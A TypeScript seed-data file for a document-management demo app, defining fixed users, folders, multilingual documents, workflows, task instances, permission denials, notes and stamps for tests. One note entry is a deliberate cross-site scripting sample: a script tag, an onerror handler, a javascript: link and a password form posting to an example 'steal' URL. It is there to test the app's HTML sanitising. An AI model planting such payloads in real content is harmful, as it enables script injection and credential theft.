/**
 * The demo data as tables: the repository, users, permissions and workflows
 * written on first start and on --reset (write.ts writes them). The ids are
 * fixed: tests and the app's browser tests refer to them, so they must stay
 * the same across resets.
 *
 *   users      1 admin (administrator), 2 demo (ordinary user), 3 supervisor
 *   folders  100 "/" (root, its own parent)
 *            101 Default (workspace)          102 Finance (workspace)
 *            103 Default/Projects             104 Default/Projects/Apollo
 *            105 Default/Projects/Apollo/Specifications
 *            106 Default/Archive (demo and supervisor may read, not write)
 *            107 Default/Templates (template-locked)
 *            108 Default/Private (hidden)
 *            109 Default/Media                110 Default/Office
 *            111 Default/Drafts (empty)       112 Finance/Invoices 2016
 *   documents 1001-1020 (see DOCUMENTS): 1016 is not downloadable and 1017
 *            not deletable for demo; 1008 has XML-special characters in its
 *            name and title. 1021-1030 are for search: in German, French,
 *            Italian, Spanish and English, most about a plan, with source
 *            dates and comments; demo may not read 1026
 *   workflows 1 Document approval (Review by demo, then Approve by supervisor),
 *            2 Invoice review (Check amounts, pooled to demo and supervisor),
 *            3 Sign-off (Sign off by supervisor)
 *   tasks    open: 2001-2003 and 2006-2026 assigned to demo, 2004 and
 *            2027-2029 pooled to demo and supervisor, 2005 and 2030-2031
 *            assigned to supervisor; each in instance task id + 1000.
 *            Instances 3032-3034 have ended (their tasks 2101-2104); 2105 is
 *            the finished review of instance 3002
 */
import type { DemoAccount } from '../config';
import type { Permission } from '../store/permissions';
import type { Role } from '../store/users';
import type { DefinitionSpec } from '../workflow';

/**
 * The one place where ids get names; the tables below and the search tests refer to these names
 * instead of numbers. `as const` makes each id a read-only literal. A new document needs an entry
 * here and one in DOCUMENTS, because the compiler does not tie the two together. Under tasks only
 * the five that are referred to by name are listed; the other task ids are written or computed in
 * INSTANCES.
 */
export const SEED = {
  users: { admin: 1, demo: 2, supervisor: 3 },
  folders: {
    root: 100,
    defaultWorkspace: 101,
    finance: 102,
    projects: 103,
    apollo: 104,
    specifications: 105,
    archive: 106,
    templates: 107,
    hidden: 108,
    media: 109,
    office: 110,
    drafts: 111,
    invoices: 112,
  },
  documents: {
    welcome: 1001,
    projectPlan: 1002,
    minutes: 1003,
    budget: 1004,
    kickOff: 1005,
    photo: 1006,
    team: 1007,
    notes: 1008,
    letter: 1009,
    intranet: 1010,
    logo: 1011,
    jingle: 1012,
    walkthrough: 1013,
    oldClip: 1014,
    sources: 1015,
    notDownloadable: 1016,
    notDeletable: 1017,
    template: 1018,
    salaries: 1019,
    invoice: 1020,
    projektplan: 1021,
    communicationPlan: 1022,
    quarterlyPlanning: 1023,
    marketingPlan: 1024,
    roadmap: 1025,
    financePlan: 1026,
    officeMove: 1027,
    annualReport: 1028,
    serviceContract: 1029,
    meetingReport: 1030,
  },
  workflows: { documentApproval: 1, invoiceReview: 2, signOff: 3 },
  tasks: { review: 2001, approve: 2002, checkAmounts: 2003, pooled: 2004, supervisors: 2005 },
} as const;

/**
 * Has to stay above the tables: they are built when the module loads and read these names at that
 * moment.
 */
const { users: U, folders: F, documents: D } = SEED;

/**
 * One account's profile. The id is what other tables store wherever they name a person: creator of
 * a document, by and reassign in an instance, assignee and pool in a definition, user in a denial.
 */
export interface SeedUser {
  id: number;
  /**
   * The store's own role value, not the wording of the account configuration; ROLE_OF translates
   * between the two.
   */
  role: Role;
  first: string;
  last: string;
  city: string;
  state: string;
  country: string;
  postalCode: string;
  mobile: string;
  phone: string;
  /**
   * A number used as a flag, 1 for on and 0 for off; the supervisor is the one user seeded with 0.
   */
  notification: 0 | 1;
  status: 'available' | 'not available';
  /**
   * Id of the user who takes over while this one is away, or null for nobody. The seeded chain
   * runs from demo to supervisor to admin and ends there, so following it terminates; a delegate
   * added for admin that points back would close a loop.
   */
  delegate: number | null;
}

/**
 * Translates the role wording of the account configuration into the store's, for example 'ordinary
 * user' into 'user'. The Record type demands a key for each configured role, so a role added to
 * DemoAccount fails to compile until it is mapped here.
 */
export const ROLE_OF: Record<DemoAccount['role'], Role> = {
  administrator: 'admin',
  'ordinary user': 'user',
  supervisor: 'supervisor',
};

/**
 * All three start as available. The seeded tasks rely on that: reviews assigned to demo and
 * approvals assigned to the supervisor are meant to stay with them and not move on to a delegate.
 */
export const USERS: readonly SeedUser[] = [
  {
    id: U.admin,
    role: 'admin',
    first: 'Amara',
    last: 'Okafor',
    city: 'Berlin',
    state: 'Berlin',
    country: 'Germany',
    postalCode: '10115',
    mobile: '+49 151 23456701',
    phone: '+49 30 12345601',
    notification: 1,
    status: 'available',
    delegate: null,
  },
  {
    id: U.demo,
    role: 'user',
    first: 'Daniel',
    last: 'Meyer',
    city: 'Hamburg',
    state: 'Hamburg',
    country: 'Germany',
    postalCode: '20095',
    mobile: '+49 151 23456702',
    phone: '+49 40 12345602',
    notification: 1,
    status: 'available',
    delegate: U.supervisor,
  },
  {
    id: U.supervisor,
    role: 'supervisor',
    first: 'Sofia',
    last: 'Rossi',
    city: 'Munich',
    state: 'Bavaria',
    country: 'Germany',
    postalCode: '80331',
    mobile: '+49 151 23456703',
    phone: '+49 89 12345603',
    notification: 0,
    // Available, so the demo tasks stay hers; her delegate stands in once she is away.
    status: 'available',
    delegate: U.admin,
  },
];

/**
 * A fixed text instead of the clock, so it is the same after each reset. The offset is part of the
 * value: 15:39:02 +0530 is 10:09:02 in UTC. The Welcome document carries the same time.
 */
export const CREATED = '2016-09-02 15:39:02 +0530';

/**
 * A folder row; the tree exists only through parent, there is no stored path.
 */
export interface SeedFolder {
  id: number;
  /**
   * Id of the folder above. The root names itself, so code that walks upwards has to stop when
   * parent equals id, not when parent is missing: from Specifications the way is 105, 104, 103,
   * 101, 100, and then 100 again without end.
   */
  parent: number;
  name: string;
  /**
   * 1 marks a workspace, here Default and Finance; the root and ordinary folders have 0.
   */
  type: 0 | 1;
  /**
   * Either 1 or absent, so a plain folder leaves it out instead of writing 0; templateLocked works
   * the same way.
   */
  hidden?: 1;
  templateLocked?: 1;
  description?: string;
}

/**
 * Each parent stands above its children, with the root first, so rows taken in this order never
 * refer to a folder that has not come yet. Keep that when adding one. Drafts holds no seeded
 * document, which leaves it free for a test to store its own there.
 */
export const FOLDERS: readonly SeedFolder[] = [
  { id: F.root, parent: F.root, name: '/', type: 0 },
  {
    id: F.defaultWorkspace,
    parent: F.root,
    name: 'Default',
    type: 1,
    description: 'The main workspace',
  },
  {
    id: F.finance,
    parent: F.root,
    name: 'Finance',
    type: 1,
    description: 'Accounting and invoices',
  },
  { id: F.projects, parent: F.defaultWorkspace, name: 'Projects', type: 0 },
  { id: F.apollo, parent: F.projects, name: 'Apollo', type: 0 },
  { id: F.specifications, parent: F.apollo, name: 'Specifications', type: 0 },
  {
    id: F.archive,
    parent: F.defaultWorkspace,
    name: 'Archive',
    type: 0,
    description: 'Read-only for ordinary users',
  },
  { id: F.templates, parent: F.defaultWorkspace, name: 'Templates', type: 0, templateLocked: 1 },
  { id: F.hidden, parent: F.defaultWorkspace, name: 'Private', type: 0, hidden: 1 },
  { id: F.media, parent: F.defaultWorkspace, name: 'Media', type: 0 },
  { id: F.office, parent: F.defaultWorkspace, name: 'Office', type: 0 },
  { id: F.drafts, parent: F.defaultWorkspace, name: 'Drafts', type: 0 },
  { id: F.invoices, parent: F.finance, name: 'Invoices 2016', type: 0 },
];

/**
 * The source for one document: where it lies, what its file says and the metadata that search
 * filters on. Optional members are left out where a document has nothing special to show.
 */
export interface SeedDocument {
  id: number;
  folder: number;
  /**
   * Carries the extension that tells the type: the search test expects type docx for "Projektplan
   * Phoenix.docx".
   */
  fileName: string;
  /**
   * Given only where it differs from the file name without its extension, as for the R&D notes,
   * whose title has angle brackets. For "Projektplan Phoenix.docx", which has none here, the
   * search test expects "Projektplan Phoenix".
   */
  title?: string;
  /**
   * Required, so a document without tags has an empty list. Search looks here only when tags is
   * among the fields: roadmap is found for "plan" through its tag planning.
   */
  tags: string[];
  /**
   * The text inside the file, one paragraph or line each, which content searches find. Empty for
   * the pictures, the logo, the audio and the video files.
   */
  lines: string[];
  /**
   * User id; set on three documents, in each case to demo.
   */
  creator?: number;
  /**
   * Creation time with its own offset, which differs between rows (+0530, +0200, +0100 and +0000).
   * Compare instants or calendar days, not the bare text, since text order ignores the offset.
   */
  date: string;
  rating?: number;
  /**
   * Searched by default together with the title. officeMove, for instance, matches "plan" only
   * through "Floor plan and schedule for the move".
   */
  comment?: string;
  /** Language code; "en" when absent. */
  language?: string;
  /** When the document was published at its source (`sourceDate`); none when absent. */
  sourceDate?: string;
  /** The document's own date (`date`) where it differs from its creation (`date` above). */
  documentDate?: string;
}

/**
 * The wording is test data: a changed or repeated word can alter which ids a search returns. Sizes
 * count as well. officeMove has 36 generated lines for that reason: rooms 1 to 9 give 61
 * characters and rooms 10 to 36 give 62, with newlines 9 × 62 + 27 × 63 = 2259 bytes, and the
 * heading that txt() makes from "Office move" adds 25. The 2284 bytes lie above the 2 KB limit
 * (2048) that the search tests use.
 */
export const DOCUMENTS: readonly SeedDocument[] = [
  {
    id: D.welcome,
    folder: F.defaultWorkspace,
    fileName: 'Welcome.pdf',
    tags: ['welcome', 'guide'],
    lines: [
      'This is the Kestova demo repository.',
      'Open folders, preview and download documents.',
    ],
    date: '2016-09-02 15:39:02 +0530',
    rating: 5,
  },
  {
    id: D.projectPlan,
    folder: F.apollo,
    fileName: 'Project plan.docx',
    tags: ['plan'],
    lines: ['Phase 1: discovery', 'Phase 2: delivery', 'Phase 3: review'],
    date: '2016-09-05 10:02:11 +0530',
    creator: U.demo,
  },
  {
    id: D.minutes,
    folder: F.apollo,
    fileName: 'Meeting minutes.odt',
    tags: [],
    lines: ['Present: Amara, Daniel, Sofia', 'Decision: go ahead with phase 2'],
    date: '2016-09-06 16:45:00 +0530',
  },
  {
    id: D.budget,
    folder: F.invoices,
    fileName: 'Budget 2016.xlsx',
    tags: ['finance', 'budget', '2016'],
    lines: ['Travel', 'Equipment', 'Services', 'Training'],
    date: '2016-01-15 09:00:00 +0530',
  },
  {
    id: D.kickOff,
    folder: F.apollo,
    fileName: 'Kick-off.pptx',
    tags: ['presentation'],
    lines: ['Goals', 'Team', 'Timeline'],
    date: '2016-08-29 11:30:00 +0530',
  },
  {
    id: D.photo,
    folder: F.media,
    fileName: 'Site photo.png',
    tags: ['photo'],
    lines: [],
    date: '2016-07-12 08:15:42 +0530',
    creator: U.demo,
  },
  {
    id: D.team,
    folder: F.media,
    fileName: 'Team.jpg',
    tags: ['photo', 'team'],
    lines: [],
    date: '2016-07-13 12:00:00 +0530',
  },
  {
    id: D.notes,
    folder: F.specifications,
    fileName: 'R&D notes.txt',
    title: 'R&D <draft> notes',
    tags: [],
    lines: ['Interfaces must be versioned.', 'Keep messages small: < 1 MB & fast.'],
    date: '2016-09-10 18:20:05 +0530',
    comment: 'Draft, "not reviewed" yet',
  },
  {
    id: D.letter,
    folder: F.office,
    fileName: 'Cover letter.rtf',
    tags: ['letter'],
    lines: ['Dear customer,', 'please find the documents enclosed.', 'Kind regards'],
    date: '2016-06-01 09:30:00 +0530',
  },
  {
    id: D.intranet,
    folder: F.office,
    fileName: 'Intranet page.html',
    tags: [],
    lines: ['Canteen opens at 12:00.', 'The car park is closed on Friday.'],
    date: '2016-06-03 14:10:00 +0530',
  },
  {
    id: D.logo,
    folder: F.media,
    fileName: 'Logo.svg',
    tags: ['brand'],
    lines: [],
    date: '2016-05-20 10:00:00 +0530',
  },
  {
    id: D.jingle,
    folder: F.media,
    fileName: 'Jingle.mp3',
    tags: ['audio'],
    lines: [],
    date: '2016-05-21 10:00:00 +0530',
  },
  {
    id: D.walkthrough,
    folder: F.media,
    fileName: 'Walkthrough.mp4',
    tags: ['video', 'training'],
    lines: [],
    date: '2016-05-22 10:00:00 +0530',
  },
  {
    id: D.oldClip,
    folder: F.media,
    fileName: 'Old clip.avi',
    tags: [],
    lines: [],
    date: '2014-03-02 07:07:07 +0530',
  },
  {
    id: D.sources,
    folder: F.specifications,
    fileName: 'Sources.zip',
    tags: ['archive'],
    lines: ['Bundle of the design sources.'],
    date: '2016-09-11 09:00:00 +0530',
  },
  {
    id: D.notDownloadable,
    folder: F.archive,
    fileName: 'Signed contract.pdf',
    tags: ['contract', 'confidential'],
    lines: ['Contract between the parties.', 'This copy may be viewed but not downloaded.'],
    date: '2015-12-01 12:00:00 +0530',
  },
  {
    id: D.notDeletable,
    folder: F.defaultWorkspace,
    fileName: 'Company policy.pdf',
    tags: ['policy'],
    lines: ['Everyone may read this policy.', 'Only administrators may remove it.'],
    date: '2016-01-04 08:00:00 +0530',
  },
  {
    id: D.template,
    folder: F.templates,
    fileName: 'Letter template.docx',
    tags: ['template'],
    lines: ['[Recipient]', '[Body]'],
    date: '2016-02-02 08:00:00 +0530',
  },
  {
    id: D.salaries,
    folder: F.hidden,
    fileName: 'Salaries 2016.xlsx',
    tags: ['confidential'],
    lines: ['Team A', 'Team B'],
    date: '2016-03-31 17:00:00 +0530',
  },
  {
    id: D.invoice,
    folder: F.invoices,
    fileName: 'Invoice 0042.pdf',
    tags: ['invoice'],
    lines: ['Invoice 0042', 'Amount due: 1,250.00 EUR'],
    date: '2016-08-31 10:45:00 +0530',
  },
  // For search: "plan" is in the title or comment of 1002, 1021, 1022, 1024, 1026 and 1027, only in
  // the file text of 1023 and only in the tags of 1025; each filter finds some of them and leaves
  // out others (of the six, 1024 and 1027 are over 2 KB, the others under 1 KB).
  {
    id: D.projektplan,
    folder: F.specifications,
    fileName: 'Projektplan Phoenix.docx',
    tags: ['plan', 'phoenix'],
    lines: ['Phase 1: Anforderungen', 'Phase 2: Entwicklung', 'Phase 3: Abnahme'],
    date: '2016-04-12 10:15:00 +0200',
    sourceDate: '2015-12-01 09:00:00 +0100',
    comment: 'Zeitplan und Meilensteine',
    language: 'de',
    creator: U.demo,
  },
  {
    id: D.communicationPlan,
    folder: F.office,
    fileName: 'Plan de communication.odt',
    tags: ['communication'],
    lines: ['Objectifs de la campagne', 'Calendrier des annonces'],
    date: '2016-06-20 14:00:00 +0200',
    documentDate: '2016-10-03 11:00:00 +0200',
    sourceDate: '2016-06-15 09:30:00 +0200',
    comment: 'Version validée par la direction',
    language: 'fr',
  },
  {
    id: D.quarterlyPlanning,
    folder: F.office,
    fileName: 'Pianificazione trimestrale.pdf',
    tags: ['trimestre'],
    lines: ['Obiettivi del business plan per il terzo trimestre', 'Budget e risorse'],
    date: '2016-07-04 09:00:00 +0200',
    sourceDate: '2016-07-01 08:00:00 +0200',
    comment: 'Bozza per il consiglio',
    language: 'it',
  },
  {
    id: D.marketingPlan,
    folder: F.projects,
    fileName: 'Plan de marketing 2016.pptx',
    tags: ['marketing'],
    lines: ['Mercados objetivo', 'Presupuesto', 'Calendario de campañas'],
    date: '2016-02-08 12:00:00 +0100',
    sourceDate: '2016-01-25 10:00:00 +0100',
    comment: 'Presentación para el comité',
    language: 'es',
  },
  {
    id: D.roadmap,
    folder: F.office,
    fileName: 'Roadmap 2017.xlsx',
    tags: ['planning', 'roadmap'],
    lines: ['Q1 research', 'Q2 pilot', 'Q3 launch'],
    date: '2016-08-15 15:00:00 +0100',
    comment: 'Draft for the board',
  },
  {
    id: D.financePlan,
    folder: F.invoices,
    fileName: 'Finanzplan 2017.xlsx',
    tags: ['finance', 'confidential'],
    lines: ['Personal', 'Reisen', 'Investitionen'],
    date: '2016-09-20 08:30:00 +0200',
    sourceDate: '2016-09-19 17:00:00 +0200',
    comment: 'Nur für die Geschäftsführung',
    language: 'de',
  },
  {
    id: D.officeMove,
    folder: F.archive,
    fileName: 'Office move.txt',
    tags: ['facilities'],
    lines: Array.from(
      { length: 36 },
      (_, i) => `Room ${i + 1}: boxes labelled, furniture measured, keys handed back.`,
    ),
    date: '2015-11-23 16:40:00 +0000',
    documentDate: '2016-01-11 09:00:00 +0000',
    sourceDate: '2015-11-20 12:00:00 +0000',
    comment: 'Floor plan and schedule for the move',
  },
  {
    id: D.annualReport,
    folder: F.archive,
    fileName: 'Rapport annuel 2015.pdf',
    tags: ['rapport'],
    lines: ["Chiffre d'affaires en hausse", 'Nouveaux clients en Europe'],
    date: '2016-03-14 10:00:00 +0100',
    sourceDate: '2016-03-10 10:00:00 +0100',
    comment: "Chiffres clés de l'exercice",
    language: 'fr',
  },
  {
    id: D.serviceContract,
    folder: F.invoices,
    fileName: 'Contrato de servicios.docx',
    tags: ['contrato'],
    lines: ['Duración: doce meses', 'Pago mensual'],
    date: '2016-05-02 11:00:00 +0200',
    sourceDate: '2016-04-28 11:00:00 +0200',
    comment: 'Firmado por ambas partes',
    language: 'es',
  },
  {
    id: D.meetingReport,
    folder: F.specifications,
    fileName: 'Verbale riunione.odt',
    tags: [],
    lines: ['Presenti: Sofia, Daniel', 'Prossima riunione a ottobre'],
    date: '2016-09-12 17:30:00 +0200',
    comment: 'Riunione del comitato tecnico',
    language: 'it',
  },
];

/** A definition's steps: each assigned to a user or pooled, its transitions leading to a step or (null) the end. */
export const DEFINITIONS: readonly DefinitionSpec[] = [
  {
    id: SEED.workflows.documentApproval,
    name: 'Document approval',
    description: 'Review, then approval, of a document',
    supervisor: U.supervisor,
    steps: [
      {
        name: 'Review',
        assignee: U.demo,
        transitions: [
          ['Approve', 'Approve'],
          ['Reject', null],
        ],
      },
      {
        name: 'Approve',
        assignee: U.supervisor,
        transitions: [
          ['Approve', null],
          ['Reject', null],
          ['Ask for changes', 'Review'],
        ],
      },
    ],
  },
  {
    id: SEED.workflows.invoiceReview,
    name: 'Invoice review',
    description: 'Check the amounts of an invoice',
    supervisor: U.admin,
    steps: [
      {
        name: 'Check amounts',
        pool: [U.demo, U.supervisor],
        transitions: [
          ['Correct', null],
          ['Incorrect', null],
        ],
      },
    ],
  },
  {
    id: SEED.workflows.signOff,
    name: 'Sign-off',
    description: 'One-step sign-off by the supervisor',
    supervisor: U.supervisor,
    steps: [
      {
        name: 'Sign off',
        assignee: U.supervisor,
        transitions: [
          ['Signed off', null],
          ['Declined', null],
        ],
      },
    ],
  },
];

/** What happened in a seeded instance after its start; each acts on the instance's open task. */
export type SeedStep = { at: string; by: number } & (
  | { claim: true }
  | { reassign: number }
  | { complete: string }
  /** A document added to the running instance. */
  | { append: number }
  /** An entry of the history alone. */
  | { event: 'suspended' | 'resumed' }
);

/**
 * The script for one workflow run: it starts at `at`, and the steps in then are applied to it one
 * after another. What is open, pooled or finished in the demo follows from this script and is not
 * stored as a state of its own.
 */
export interface SeedInstance {
  /**
   * From 3001 up. A task that is still open has the id of its instance minus 1000; finished tasks
   * have ids from 2101 instead.
   */
  id: number;
  /**
   * The name of a definition, not its id. It is a plain string, so it must match a name in
   * DEFINITIONS letter by letter, and renaming a definition means changing it here too.
   */
  workflow: string;
  by: number;
  /**
   * The documents present at the start; one that joins later comes through an append step, as the
   * budget does in instance 3003.
   */
  documents: number[];
  /**
   * Start time. The steps in then carry later times in rising order, so the history reads
   * forwards.
   */
  at: string;
  /** The ids its tasks get, in the order they are made. */
  tasks: number[];
  /**
   * Absent or empty when nothing happened after the start. A complete step names a transition of
   * the current step and may open the next task, which takes the next id in tasks. In instance
   * 3002 the review gets 2105; completing it with Approve leads to the step Approve, whose task
   * gets 2002. The list of ids therefore has to be as long as the number of tasks the script
   * opens.
   */
  then?: SeedStep[];
}

/**
 * Builds a time in September 2016, padding the day to two digits: at(5, '09:12:44') gives
 * '2016-09-05 09:12:44 +0530'. The day is not checked, so callers must stay within 1 to 30; the
 * highest used is 27.
 */
const at = (day: number, time: string): string =>
  `2016-09-${String(day).padStart(2, '0')} ${time} +0530`;

// More tasks for demo, so that the task lists page: Document approval reviews and claimed
// invoice checks, one instance each, on documents demo may read.
const MORE_FOR_DEMO: readonly (readonly [kind: 'review' | 'invoice', documents: number[]])[] = [
  ['review', [D.letter]],
  ['invoice', [D.invoice]],
  ['review', [D.intranet, D.logo]],
  ['invoice', [D.budget]],
  ['review', [D.walkthrough]],
  ['invoice', [D.invoice, D.budget]],
  ['review', [D.sources]],
  ['invoice', [D.invoice]],
  ['review', [D.template]],
  ['invoice', [D.budget]],
  ['review', [D.photo, D.team]],
  ['invoice', [D.invoice]],
  ['review', [D.jingle]],
  ['invoice', [D.budget]],
  ['review', [D.oldClip]],
  ['invoice', [D.invoice]],
  ['review', [D.notes]],
  ['invoice', [D.budget]],
  ['review', [D.welcome]],
  ['invoice', [D.invoice]],
  ['review', [D.minutes]],
];

/**
 * Five written-out instances come first, then generated ones, then three that have ended.
 * MORE_FOR_DEMO has 21 entries and so fills 3006 to 3026; the next group starts at a literal 3027
 * with task 2027. An entry added there would take those ids twice unless the later groups move up.
 * The named tasks get their state from the steps: 2002 is opened for the supervisor and reassigned
 * to demo, 2003 is claimed from the pool by demo, 2004 stays unclaimed, and 2005 goes from demo to
 * the supervisor.
 */
export const INSTANCES: readonly SeedInstance[] = [
  {
    id: 3001,
    workflow: 'Document approval',
    by: U.admin,
    documents: [D.projectPlan],
    at: at(5, '09:12:44'),
    tasks: [SEED.tasks.review],
  },
  {
    id: 3002,
    workflow: 'Document approval',
    by: U.admin,
    documents: [D.kickOff, D.minutes],
    at: at(6, '10:00:00'),
    tasks: [2105, SEED.tasks.approve],
    then: [
      { at: at(7, '14:02:10'), by: U.demo, complete: 'Approve' },
      { at: at(7, '16:20:00'), by: U.supervisor, reassign: U.demo },
    ],
  },
  {
    id: 3003,
    workflow: 'Invoice review',
    by: U.admin,
    documents: [D.invoice],
    at: at(8, '08:30:00'),
    tasks: [SEED.tasks.checkAmounts],
    then: [
      { at: at(8, '09:05:00'), by: U.demo, claim: true },
      { at: at(8, '11:40:00'), by: U.admin, append: D.budget },
      { at: at(9, '08:00:00'), by: U.admin, event: 'suspended' },
      { at: at(9, '13:15:00'), by: U.admin, event: 'resumed' },
    ],
  },
  {
    id: 3004,
    workflow: 'Invoice review',
    by: U.supervisor,
    documents: [D.budget],
    at: at(9, '11:11:11'),
    tasks: [SEED.tasks.pooled],
  },
  {
    id: 3005,
    workflow: 'Document approval',
    by: U.demo,
    documents: [D.welcome],
    at: at(10, '10:00:00'),
    tasks: [SEED.tasks.supervisors],
    then: [{ at: at(10, '10:30:00'), by: U.demo, reassign: U.supervisor }],
  },
  ...MORE_FOR_DEMO.map(([kind, documents], i): SeedInstance => {
    // Two instances a day, at 09:00 and at 14:00: i = 0 and 1 fall on the 12th, 2 and 3 on the
    // 13th, and the last, i = 20, on the 22nd at 09:00.
    const start = at(12 + Math.floor(i / 2), i % 2 === 0 ? '09:00:00' : '14:00:00');
    // For i = 1 this gives instance 3007 with task 2007, an Invoice review started by admin on the
    // 12th at 14:00. Such a task opens in the pool, so demo has to claim it to hold it; a review
    // belongs to demo from the start and needs no step. The claim time comes from replacing
    // ':00:00' in the start, here 14:30, which works only while the starts are on the full hour.
    return {
      id: 3006 + i,
      workflow: kind === 'review' ? 'Document approval' : 'Invoice review',
      by: i % 3 === 0 ? U.supervisor : U.admin,
      documents,
      at: start,
      tasks: [2006 + i],
      then:
        kind === 'invoice'
          ? [{ at: start.replace(':00:00', ':30:00'), by: U.demo, claim: true }]
          : [],
    };
  }),
  ...[[D.invoice], [D.budget], [D.welcome]].map(
    (documents, i): SeedInstance => ({
      id: 3027 + i,
      workflow: 'Invoice review',
      by: U.admin,
      documents,
      at: at(23 + i, '10:00:00'),
      tasks: [2027 + i],
    }),
  ),
  ...[[D.notDeletable], [D.notDownloadable]].map(
    (documents, i): SeedInstance => ({
      id: 3030 + i,
      workflow: 'Sign-off',
      by: U.admin,
      documents,
      at: at(26 + i, '15:00:00'),
      tasks: [2030 + i],
    }),
  ),
  // Instances that have ended.
  {
    id: 3032,
    workflow: 'Document approval',
    by: U.admin,
    documents: [D.welcome],
    at: at(3, '09:00:00'),
    tasks: [2101, 2102],
    then: [
      { at: at(3, '12:00:00'), by: U.demo, complete: 'Approve' },
      { at: at(4, '10:00:00'), by: U.supervisor, complete: 'Approve' },
    ],
  },
  {
    id: 3033,
    workflow: 'Invoice review',
    by: U.admin,
    documents: [D.invoice],
    at: at(3, '10:00:00'),
    tasks: [2103],
    then: [
      { at: at(3, '11:00:00'), by: U.supervisor, claim: true },
      { at: at(3, '11:30:00'), by: U.supervisor, complete: 'Correct' },
    ],
  },
  {
    id: 3034,
    workflow: 'Document approval',
    by: U.supervisor,
    documents: [D.letter],
    at: at(4, '09:00:00'),
    tasks: [2104],
    then: [{ at: at(4, '16:45:00'), by: U.demo, complete: 'Reject' }],
  },
];

/**
 * Takes one permission away from one user on one target. The table lists exceptions only: what is
 * not named here is not denied by it.
 */
export interface SeedDenial {
  user: number;
  permission: Permission;
  /**
   * Either a folder or a document, told apart by which key is present.
   */
  target: { folderId: number } | { documentId: number };
}

/**
 * Each denial is narrow. Writing is barred in Archive, but reading is not, so demo still finds
 * officeMove, which lies there. The last row hides one document from demo, and the search tests
 * count on it being the only one: they expect demo to see exactly one document fewer than admin.
 */
export const DENIALS: readonly SeedDenial[] = [
  { user: U.demo, permission: 'write', target: { folderId: F.archive } },
  { user: U.supervisor, permission: 'write', target: { folderId: F.archive } },
  { user: U.demo, permission: 'download', target: { documentId: D.notDownloadable } },
  { user: U.demo, permission: 'delete', target: { documentId: D.notDeletable } },
  { user: U.demo, permission: 'read', target: { documentId: D.financePlan } },
];

/**
 * A note on a document. Its date is in UTC, unlike the other tables, whose times carry an offset:
 * note 1 at 04:10Z is 09:40 +0530, about half an hour after demo claimed the check of the same
 * invoice at 09:05.
 */
export interface SeedNote {
  id: number;
  /**
   * Id of the document the note belongs to; several notes may share one, as 1 and 2 do.
   */
  document: number;
  /**
   * User id of the author.
   */
  by: number;
  /** ISO 8601 in UTC. */
  date: string;
  /** HTML, as an author would send it. */
  message: string;
}

/**
 * Notes with formatting, and one hostile note (a script, an event handler, a
 * `javascript:` link and a form) so that the app's sanitising meets a real
 * reply. `window.__kestovaNoteScript` is what its payload would set.
 */
export const NOTES: readonly SeedNote[] = [
  {
    id: 1,
    document: D.invoice,
    by: U.demo,
    date: '2016-09-08T04:10:00Z',
    message: 'The amounts <b>match</b> the order.',
  },
  {
    id: 2,
    document: D.invoice,
    by: U.supervisor,
    date: '2016-09-08T09:30:00Z',
    message:
      '<p>Before approving:</p><ol><li>Check the VAT</li><li>Compare with the budget</li></ol>',
  },
  {
    id: 3,
    document: D.budget,
    by: U.supervisor,
    date: '2016-09-09T06:00:00Z',
    message: 'Q3 figures <u>updated</u>, see <i>Travel</i>.',
  },
  {
    id: 4,
    document: D.minutes,
    by: U.admin,
    date: '2016-09-07T11:45:00Z',
    message:
      '<p>Filed with the <a href="https://example.com/minutes">meeting archive</a>.</p><ul><li>Scope agreed</li><li>Budget <em>pending</em></li></ul>',
  },
  {
    id: 5,
    document: D.minutes,
    by: U.demo,
    date: '2016-09-10T02:15:00Z',
    message:
      '<p>Looks fine <script>window.__kestovaNoteScript = "script"</script>' +
      '<img src="missing-picture.png" alt="" onerror="window.__kestovaNoteScript = \'onerror\'">' +
      ' <a href="javascript:window.__kestovaNoteScript = \'link\'">details</a></p>' +
      '<form action="https://example.com/steal"><input name="password"><button>Send</button></form>',
  },
  {
    id: 6,
    document: D.kickOff,
    by: U.supervisor,
    date: '2016-09-06T08:20:00Z',
    message: 'Agenda: <b>goals</b>, <b>team</b>, <b>timeline</b>.',
  },
  {
    id: 7,
    document: D.projectPlan,
    by: U.demo,
    date: '2016-09-05T05:00:00Z',
    message: 'First draft is ready for review.',
  },
];

/**
 * A stamp that can be put on a document. Disabled ones stay in the table with their ids, so there
 * is data to show that they are held back.
 */
export interface SeedStamp {
  id: number;
  /**
   * The label of the stamp, kept apart from its text: stamp 4 is named in lower case while its
   * text is in capitals.
   */
  name: string;
  text: string;
  /**
   * A CSS hex colour with six digits.
   */
  color: string;
  enabled: boolean;
}

/** Stamps; two are disabled and are not offered to the app. */
export const STAMPS: readonly SeedStamp[] = [
  { id: 1, name: 'Approved', text: 'APPROVED', color: '#2e7d32', enabled: true },
  { id: 2, name: 'Rejected', text: 'REJECTED', color: '#c62828', enabled: true },
  { id: 3, name: 'Draft', text: 'DRAFT', color: '#616161', enabled: false },
  { id: 4, name: 'confidential', text: 'CONFIDENTIAL', color: '#6a1b9a', enabled: true },
  { id: 5, name: 'Paid', text: 'PAID', color: '#1565c0', enabled: true },
  { id: 6, name: 'Obsolete', text: 'OBSOLETE', color: '#ef6c00', enabled: false },
];
